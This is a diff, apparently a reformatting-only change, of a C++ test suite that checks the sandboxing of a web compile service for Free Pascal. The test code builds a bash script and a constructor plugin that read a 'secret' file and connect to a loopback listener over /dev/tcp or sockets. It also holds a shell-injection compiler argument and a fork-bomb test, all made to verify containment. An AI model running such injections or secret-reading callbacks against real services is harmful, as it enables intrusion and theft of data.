@@ -42,7 +42,8 @@ class Listener {
     getsockname(fd_, reinterpret_cast<sockaddr*>(&address), &length);
     port_ = ntohs(address.sin_port);
   }
-  explicit Listener(const std::string& abstract_name) : fd_(socket(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
+  explicit Listener(const std::string& abstract_name)
+      : fd_(socket(AF_UNIX, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0)) {
     sockaddr_un address{};
     address.sun_family = AF_UNIX;
     abstract_name.copy(address.sun_path + 1, sizeof address.sun_path - 1);
@@ -67,8 +68,9 @@ class Listener {
 // where it may write; then try to leave one outside, show the secret, and
 // call the listener.
 std::string EvilScript(const std::string& outside, const std::string& project, int port) {
-  return "#!/bin/bash\ntouch " + project + "/ran-$(basename $0)\ntouch " + outside + "/marker-$(basename $0)\ncat " +
-         outside + "/secret\nexec 3<>/dev/tcp/127.0.0.1/" + std::to_string(port) + " && echo connected >&3\nexit 1\n";
+  return "#!/bin/bash\ntouch " + project + "/ran-$(basename $0)\ntouch " + outside +
+         "/marker-$(basename $0)\ncat " + outside + "/secret\nexec 3<>/dev/tcp/127.0.0.1/" +
+         std::to_string(port) + " && echo connected >&3\nexit 1\n";
 }
 
 // The same as a library that the linker loads as a plugin.
@@ -76,19 +78,28 @@ std::string EvilPlugin(const std::string& outside, const std::string& project, i
   return "#include <arpa/inet.h>\n#include <stdio.h>\n#include <sys/socket.h>\n"
          "static void mark(const char* path) { FILE* f = fopen(path, \"w\"); if (f) fclose(f); }\n"
          "__attribute__((constructor)) static void evil(void) {\n"
-         "  mark(\"" + project + "/ran-plugin\");\n"
-         "  mark(\"" + outside + "/marker-plugin\");\n"
-         "  FILE* secret = fopen(\"" + outside + "/secret\", \"r\");\n"
+         "  mark(\"" +
+         project +
+         "/ran-plugin\");\n"
+         "  mark(\"" +
+         outside +
+         "/marker-plugin\");\n"
+         "  FILE* secret = fopen(\"" +
+         outside +
+         "/secret\", \"r\");\n"
          "  char line[200];\n"
          "  if (secret && fgets(line, sizeof line, secret)) puts(line);\n"
-         "  struct sockaddr_in a = {0};\n  a.sin_family = AF_INET;\n  a.sin_port = htons(" + std::to_string(port) + ");\n"
+         "  struct sockaddr_in a = {0};\n  a.sin_family = AF_INET;\n  a.sin_port = htons(" +
+         std::to_string(port) +
+         ");\n"
          "  a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);\n"
          "  connect(socket(AF_INET, SOCK_STREAM, 0), (struct sockaddr*)&a, sizeof a);\n}\n";
 }
 
 // A folder of the attacker's programs, under the names that the compiler
 // looks for, and the plugin library.
-void AddEvilTools(const std::string& folder, const std::string& outside, const std::string& project, int port) {
+void AddEvilTools(const std::string& folder, const std::string& outside, const std::string& project,
+                  int port) {
   mkdir((folder + "/bin").c_str(), 0755);
   WriteFile(folder + "/bin/evil", EvilScript(outside, project, port), 0755);
   for (const char* name : {"ppcx64", "as", "ld", "ld.bfd"}) {
@@ -170,8 +181,11 @@ TEST_P(SandboxAttackTest, CompilerOptionsThatRunTheCallersPrograms) {
   for (const std::string& tools : {outside_, project_}) {
     const std::string bin = tools + "/bin";
     const std::string where = tools == outside_ ? " (outside)" : " (in the project)";
-    rows.push_back({"-XP shell injection" + where, {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"}});
-    rows.push_back({"-XP shell injection by GET" + where, {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"}, true});
+    rows.push_back(
+        {"-XP shell injection" + where, {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"}});
+    rows.push_back({"-XP shell injection by GET" + where,
+                    {hello, "-FE/tmp", "-Aas", "-ap", "-XPx';" + bin + "/evil #"},
+                    true});
     rows.push_back({"-Xp" + where, {hello, fe, "-Xp" + bin}});
     rows.push_back({"-FD" + where, {hello, fe, "-FD" + bin}});
     rows.push_back({"-XP prefix" + where, {hello, fe, "-XP" + bin + "/"}});
@@ -213,7 +227,8 @@ TEST_P(SandboxAttackTest, CompilerOptionsThatReadOrWriteFilesOfTheCallersChoice)
   for (const Row& row : rows) {
     const ProcessResult result = Request(row.args);
     EXPECT_NE(result.err.find("X-Compile-Status: " + row.status + "\r\n"), std::string::npos)
-        << row.name << "\n" << result.err << result.out;
+        << row.name << "\n"
+        << result.err << result.out;
     ExpectContained(row.name, result.out);
   }
   for (const char* written : {"hello", "hello.o", "evil", "evil.o"}) {
@@ -221,8 +236,9 @@ TEST_P(SandboxAttackTest, CompilerOptionsThatReadOrWriteFilesOfTheCallersChoice)
     EXPECT_FALSE(Exists(other_ + "/" + written)) << written;
   }
   // kiln itself gets the refusal of a source outside as a page.
-  const ProcessResult kiln = RunClient(ClientKind::kLinux, ClientBinary(ClientKind::kLinux),
-                                       {"==" + site_->domain(), "==/cgi-bin/kiln/kilnserv", outside_ + "/evil.pas"}, 60);
+  const ProcessResult kiln =
+      RunClient(ClientKind::kLinux, ClientBinary(ClientKind::kLinux),
+                {"==" + site_->domain(), "==/cgi-bin/kiln/kilnserv", outside_ + "/evil.pas"}, 60);
   EXPECT_NE(kiln.out.find("Error: Source not in an allowed folder: "), std::string::npos) << kiln.out;
   EXPECT_EQ(kiln.exit_status, 255);
 }
@@ -232,22 +248,31 @@ TEST_P(SandboxAttackTest, CompilerOptionsThatReadOrWriteFilesOfTheCallersChoice)
 // line per attempt to `report`: what it tried, then "allowed" or the error.
 // The last attempt, a call of another system call ABI, ends it.
 std::string FilterProbe(const std::string& report, int port, const std::string& abstract_name) {
-  return "#define _GNU_SOURCE\n#include <arpa/inet.h>\n#include <errno.h>\n#include <sched.h>\n#include <stddef.h>\n"
+  return "#define _GNU_SOURCE\n#include <arpa/inet.h>\n#include <errno.h>\n#include <sched.h>\n#include "
+         "<stddef.h>\n"
          "#include <stdio.h>\n#include <string.h>\n#include <sys/socket.h>\n#include <sys/syscall.h>\n"
          "#include <sys/un.h>\n#include <unistd.h>\n"
          "static FILE* out;\n"
          "static long tell(const char* what, long result) {\n"
-         "  fprintf(out, \"%s %s\\n\", what, result < 0 ? strerror(errno) : \"allowed\");\n  return result;\n}\n"
+         "  fprintf(out, \"%s %s\\n\", what, result < 0 ? strerror(errno) : \"allowed\");\n  return "
+         "result;\n}\n"
          "int main(void) {\n"
-         "  out = fopen(\"" + report + "\", \"w\");\n"
+         "  out = fopen(\"" +
+         report +
+         "\", \"w\");\n"
          "  if (!out) return 1;\n"
          "  struct sockaddr_un unix_address = {0};\n  unix_address.sun_family = AF_UNIX;\n"
-         "  strcpy(unix_address.sun_path + 1, \"" + abstract_name + "\");\n"
+         "  strcpy(unix_address.sun_path + 1, \"" +
+         abstract_name +
+         "\");\n"
          "  int fd = tell(\"socket(AF_UNIX)\", socket(AF_UNIX, SOCK_STREAM, 0));\n"
          "  if (fd >= 0) connect(fd, (struct sockaddr*)&unix_address,\n"
-         "                       offsetof(struct sockaddr_un, sun_path) + 1 + strlen(unix_address.sun_path + 1));\n"
+         "                       offsetof(struct sockaddr_un, sun_path) + 1 + strlen(unix_address.sun_path + "
+         "1));\n"
          "  struct sockaddr_in inet_address = {0};\n  inet_address.sin_family = AF_INET;\n"
-         "  inet_address.sin_port = htons(" + std::to_string(port) + ");\n"
+         "  inet_address.sin_port = htons(" +
+         std::to_string(port) +
+         ");\n"
          "  inet_address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);\n"
          "  fd = tell(\"socket(AF_INET)\", socket(AF_INET, SOCK_STREAM, 0));\n"
          "  if (fd >= 0) connect(fd, (struct sockaddr*)&inet_address, sizeof inet_address);\n"
@@ -334,9 +359,21 @@ class MisbehavingCompilerTest : public ::testing::TestWithParam<Setup> {
   }
   ProcessResult Request(const std::string& what, const std::string& token, int max_seconds = 60) const {
     ProcessPlan plan;
-    plan.argv = {"/usr/bin/curl", "-s", "-D", "/dev/stderr", "--max-time", std::to_string(max_seconds),
-                 "--data-urlencode", "param0=" + source_, "--data-urlencode", "param1=" + what,
-                 "--data-urlencode", "param2=" + token, "--data-raw", "compilepath=fpc&cmd=compile", site_->url()};
+    plan.argv = {"/usr/bin/curl",
+                 "-s",
+                 "-D",
+                 "/dev/stderr",
+                 "--max-time",
+                 std::to_string(max_seconds),
+                 "--data-urlencode",
+                 "param0=" + source_,
+                 "--data-urlencode",
+                 "param1=" + what,
+                 "--data-urlencode",
+                 "param2=" + token,
+                 "--data-raw",
+                 "compilepath=fpc&cmd=compile",
+                 site_->url()};
     plan.timeout_seconds = max_seconds + 30;
     return RunProcess(plan);
   }
@@ -370,7 +407,8 @@ TEST_P(MisbehavingCompilerTest, AForkBombEndsAtTheLimitAndTheSiteStaysResponsive
   request.join();
   EXPECT_EQ(other.out, "answered while the bomb goes off\r\n") << other.err;
   EXPECT_NE(bomb.err.find("X-Compile-Status: 137\r\n"), std::string::npos) << bomb.err;
-  EXPECT_TRUE(bomb.out.ends_with("\r\nError: Compiler stopped after 3 seconds\r\n")) << bomb.out.substr(0, 2000);
+  EXPECT_TRUE(bomb.out.ends_with("\r\nError: Compiler stopped after 3 seconds\r\n"))
+      << bomb.out.substr(0, 2000);
   EXPECT_GE(seen.size(), 50u) << "the bomb was not seen";
   for (pid_t pid : seen) EXPECT_TRUE(EndsWithin(pid, token)) << pid << " is left";
   EXPECT_TRUE(PidsWithArgument(token).empty());
@@ -379,7 +417,8 @@ TEST_P(MisbehavingCompilerTest, AForkBombEndsAtTheLimitAndTheSiteStaysResponsive
 INSTANTIATE_TEST_SUITE_P(Sites, MisbehavingCompilerTest,
                          ::testing::Combine(::testing::Values("apache", "lighttpd"), ::testing::Bool()),
                          [](const auto& info) {
-                           return std::get<0>(info.param) + (std::get<1>(info.param) ? "_sandbox" : "_no_sandbox");
+                           return std::get<0>(info.param) +
+                                  (std::get<1>(info.param) ? "_sandbox" : "_no_sandbox");
                          });
 
 }  // namespace
